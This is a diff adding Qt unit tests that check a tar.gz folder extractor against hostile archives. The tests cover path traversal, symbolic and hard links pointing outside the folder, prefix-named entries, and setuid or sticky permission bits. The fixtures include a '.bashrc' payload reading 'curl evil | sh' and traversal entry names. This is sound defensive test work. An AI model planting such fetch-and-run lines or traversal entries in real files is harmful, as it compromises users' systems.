@@ -5,6 +5,7 @@
 #include <QDirIterator>
 #include <QFile>
 #include <QFileInfo>
+#include <QMap>
 #include <QProcess>
 #include <QTemporaryDir>
 #include <QTest>
@@ -132,7 +133,65 @@ ExtractResult extract(const QString &archive, const QString &out)
     return QCoro::waitFor(TarGzExtractor::extract(archive, out));
 }
 
+ExtractResult extractFolder(const QString &archive, const QString &out, const QString &folder)
+{
+    return QCoro::waitFor(TarGzExtractor::extractFolder(archive, out, folder));
+}
+
+mode_t modeOf(const QString &path)
+{
+    struct stat info
+    {};
+    return ::lstat(QFile::encodeName(path).constData(), &info) == 0 ? info.st_mode & 07777 : 0;
+}
+
+// What the download folder held before a folder download: none of it may
+// change, whatever the server's archive carries.
+struct Bystanders
+{
+    QString root;
+    QMap<QString, QPair<QByteArray, mode_t>> files{
+        {"victim.txt", {"victim", 0644}},
+        {"other-download/installer.run", {"the real installer", 0644}},
+        {"app2/keep.txt", {"keep", 0600}},
+        {"appx", {"appx", 0644}},
+        {".bashrc", {"alias ls='ls -F'", 0644}},
+    };
+
+    bool lay() const
+    {
+        for (auto it = files.cbegin(); it != files.cend(); ++it) {
+            const QString path = root + "/" + it.key();
+            if (!writeFile(path, it->first) ||
+                ::chmod(QFile::encodeName(path).constData(), it->second) != 0)
+                return false;
+        }
+        return true;
+    }
+    // Empty when all is as it was; otherwise what changed.
+    QString changes() const
+    {
+        QStringList changed;
+        for (auto it = files.cbegin(); it != files.cend(); ++it) {
+            const QString path = root + "/" + it.key();
+            if (QFileInfo(path).isSymLink() || readAll(path) != it->first ||
+                modeOf(path) != it->second)
+                changed << it.key();
+        }
+        QStringList expected{"app2", "other-download"};
+        for (auto it = files.cbegin(); it != files.cend(); ++it)
+            expected << it.key();
+        for (const QString &name : listing(root)) {
+            if (name != "app" && !name.startsWith("app/") && !expected.contains(name))
+                changed << "new: " + name;
+        }
+        return changed.join(", ");
+    }
+};
+
 } // namespace
+
+Q_DECLARE_METATYPE(QList<Entry>)
 
 class TestTarExtract : public QObject
 {
@@ -223,6 +282,149 @@ private slots:
                             "app/char-device", "app/block-device",     "app/fifo"};
         refused.sort();
         QCOMPARE(skipped, refused);
+    }
+
+    // A folder download unpacks only the folder asked for ("app"), whatever
+    // else a hostile server packs beside it.
+    void folderOnlyTakesItsOwnEntries_data()
+    {
+        QTest::addColumn<QList<Entry>>("entries");
+        QTest::addColumn<QStringList>("unpacked"); // below out/app
+        QTest::addColumn<QStringList>("refused");
+        const QString abs = m_dir.filePath("folder-only");
+        QTest::newRow("entries beside the folder")
+            << QList<Entry>{folder("app/"), file("app/a.txt", "inside"),
+                            file("victim.txt", "overwritten"),
+                            file("other-download/installer.run", "#!/bin/sh\nevil\n", 0755),
+                            file(".bashrc", "curl evil | sh")}
+            << QStringList{"a.txt"}
+            << QStringList{"victim.txt", "other-download/installer.run", ".bashrc"};
+        QTest::newRow("beside it before the folder")
+            << QList<Entry>{file("victim.txt", "first"), folder("app/"), file("app/a.txt", "in")}
+            << QStringList{"a.txt"} << QStringList{"victim.txt"};
+        QTest::newRow("climbing out with ..")
+            << QList<Entry>{file("app/../victim.txt", "x"), file("../victim.txt", "x"),
+                            file("app/sub/../../victim.txt", "x"),
+                            file("app/../app2/keep.txt", "x"), file("app/sub/../b.txt", "in")}
+            << QStringList{"b.txt"}
+            << QStringList{"app/../victim.txt", "../victim.txt", "app/sub/../../victim.txt",
+                           "app/../app2/keep.txt"};
+        QTest::newRow("absolute names")
+            << QList<Entry>{file(abs + "/out/victim.txt", "x"), file("/app/a.txt", "x"),
+                            file("app/a.txt", "in")}
+            << QStringList{"a.txt"} << QStringList{abs + "/out/victim.txt", "/app/a.txt"};
+        QTest::newRow("folder name as a prefix")
+            << QList<Entry>{folder("app2/"), file("app2/keep.txt", "x"), file("appx", "x"),
+                            file("app.txt", "x"), file("app/a.txt", "in")}
+            << QStringList{"a.txt"} << QStringList{"app2/", "app2/keep.txt", "appx", "app.txt"};
+        // Inside the download folder, but outside the folder asked for.
+        QTest::newRow("symbolic links out")
+            << QList<Entry>{file("app/a.txt", "in"), softLink("app/to-victim", "../victim.txt"),
+                            softLink("app/to-other", "../other-download"),
+                            softLink("app/absolute", abs + "/out/victim.txt"),
+                            softLink("app/in", "a.txt")}
+            << QStringList{"a.txt", "in"}
+            << QStringList{"app/to-victim", "app/to-other", "app/absolute"};
+        QTest::newRow("write through a link out")
+            << QList<Entry>{softLink("app/dir", "../other-download"),
+                            file("app/dir/installer.run", "evil", 0755)}
+            << QStringList{"dir", "dir/installer.run"} << QStringList{"app/dir"};
+        QTest::newRow("hard links out")
+            << QList<Entry>{file("app/a.txt", "in"),
+                            hardLink("app/h1", "victim.txt"),
+                            hardLink("app/h2", "other-download/installer.run"),
+                            hardLink("app/h3", "../victim.txt"),
+                            hardLink("app/h4", abs + "/out/victim.txt"),
+                            hardLink("app/h5", "app/a.txt")}
+            << QStringList{"a.txt", "h5"} << QStringList{"app/h1", "app/h2", "app/h3", "app/h4"};
+        QTest::newRow("only beside it") << QList<Entry>{file("victim.txt", "x"), folder("app2/")}
+                                        << QStringList{} << QStringList{"victim.txt", "app2/"};
+    }
+    void folderOnlyTakesItsOwnEntries()
+    {
+        QFETCH(QList<Entry>, entries);
+        QFETCH(QStringList, unpacked);
+        QFETCH(QStringList, refused);
+        const QString base = m_dir.filePath("folder-only");
+        QDir(base).removeRecursively();
+        const QString out = base + "/out";
+        Bystanders bystanders{out};
+        QVERIFY(bystanders.lay());
+        QVERIFY(bystanders.changes().isEmpty());
+        const QString archive = base + "/app.tar.gz";
+        QVERIFY(writeArchive(archive, entries));
+
+        const ExtractResult result = extractFolder(archive, out, "app");
+        QVERIFY2(result.ok, qPrintable(result.error));
+        QVERIFY2(bystanders.changes().isEmpty(), qPrintable(bystanders.changes()));
+        QCOMPARE(listing(out + "/app"), unpacked);
+        QStringList skipped = result.skipped;
+        skipped.sort();
+        refused.sort();
+        QCOMPARE(skipped, refused);
+    }
+
+    // What the user downloaded keeps its execute bits; set-user-ID,
+    // set-group-ID and sticky never survive.
+    void folderKeepsOnlyPlainPermissions_data()
+    {
+        QTest::addColumn<int>("remote");
+        QTest::addColumn<int>("local");
+        QTest::newRow("plain") << 0644 << 0644;
+        QTest::newRow("executable") << 0755 << 0755;
+        QTest::newRow("owner only") << 0700 << 0700;
+        QTest::newRow("unreadable stays readable to its owner") << 0000 << 0600;
+        QTest::newRow("set-user-ID") << 04755 << 0755;
+        QTest::newRow("set-group-ID") << 02755 << 0755;
+        QTest::newRow("sticky") << 01755 << 0755;
+        QTest::newRow("all special bits") << 07777 << 0777;
+    }
+    void folderKeepsOnlyPlainPermissions()
+    {
+        QFETCH(int, remote);
+        QFETCH(int, local);
+        const QString base = m_dir.filePath("modes");
+        QDir(base).removeRecursively();
+        QVERIFY(QDir().mkpath(base));
+        QVERIFY(writeArchive(base + "/m.tar.gz", {file("app/f", "#!/bin/sh\n", mode_t(remote))}));
+        const ExtractResult result = extractFolder(base + "/m.tar.gz", base + "/out", "app");
+        QVERIFY2(result.ok, qPrintable(result.error));
+        QCOMPARE(QString::number(modeOf(base + "/out/app/f"), 8), QString::number(local, 8));
+    }
+
+    // A link standing where the folder goes (left there by anyone) would
+    // carry every entry elsewhere: the unpacking refuses to start.
+    void folderThatIsALinkIsRefused()
+    {
+        const QString base = m_dir.filePath("folder-link");
+        const QString outside = base + "/outside";
+        QVERIFY(QDir().mkpath(outside));
+        QVERIFY(QDir().mkpath(base + "/out"));
+        QVERIFY(QFile::link(outside, base + "/out/app"));
+        QVERIFY(writeArchive(base + "/a.tar.gz", {file("app/a.txt", "through")}));
+        const ExtractResult result = extractFolder(base + "/a.tar.gz", base + "/out", "app");
+        QVERIFY(!result.ok);
+        QCOMPARE(listing(outside), QStringList());
+    }
+
+    void folderNameMustBeOneName_data()
+    {
+        QTest::addColumn<QString>("folder");
+        QTest::newRow("empty") << "";
+        QTest::newRow("dot") << ".";
+        QTest::newRow("dot dot") << "..";
+        QTest::newRow("two segments") << "a/b";
+    }
+    void folderNameMustBeOneName()
+    {
+        QFETCH(QString, folder);
+        const QString base = m_dir.filePath("one-name");
+        QDir(base).removeRecursively();
+        QVERIFY(QDir().mkpath(base + "/out"));
+        QVERIFY(writeArchive(base + "/a.tar.gz", {file("x.txt", "x"), file("a/b/c.txt", "c")}));
+        const ExtractResult result = extractFolder(base + "/a.tar.gz", base + "/out", folder);
+        QVERIFY(!result.ok);
+        QCOMPARE(listing(base + "/out"), QStringList());
     }
 
     // What the server's tar makes: awkward names come back as they were.
